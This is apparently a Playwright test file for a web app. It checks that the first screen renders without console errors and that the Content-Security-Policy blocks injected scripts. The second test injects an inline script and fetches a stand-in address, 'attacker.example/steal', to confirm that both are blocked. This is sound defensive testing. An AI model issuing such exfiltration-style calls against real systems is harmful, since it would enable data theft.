import { expect, test } from './fixtures';

test('the web build shows its first screen without console errors', async ({
  openApp,
  consoleErrors,
}) => {
  const page = await openApp('generic');
  await expect(page.locator('#root')).not.toBeEmpty();
  await expect(page.getByText(/\S/).first()).toBeVisible();
  expect(consoleErrors).toEqual([]);
});

test('the page runs only its own scripts and talks only to the addresses it is built for', async ({
  page,
  openApp,
  consoleErrors,
}) => {
  // Every breach of the policy, from the first script on.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  await openApp('generic');
  await expect(page.getByText('Select a Club')).toBeVisible();
  const violations = () =>
    page.evaluate(() => (window as unknown as { violations: string[] }).violations);
  expect(await violations()).toEqual([]);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self';");

  // A script slipped into the page does not run, and nothing goes to an address the build does
  // not name.
  const injected = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.head.appendChild(script);
    const sent = await fetch('https://attacker.example/steal').then(
      () => true,
      () => false,
    );
    return { ran: (window as unknown as { injected?: boolean }).injected === true, sent };
  });
  expect(injected).toEqual({ ran: false, sent: false });
  await expect.poll(async () => (await violations()).length).toBe(2);
  expect(await violations()).toEqual([
    expect.stringMatching(/^script-src/),
    expect.stringMatching(/^connect-src https:\/\/attacker\.example/),
  ]);
  expect(
    consoleErrors.filter((error) => !/attacker|inline script|Content Security/i.test(error)),
  ).toEqual([]);
});
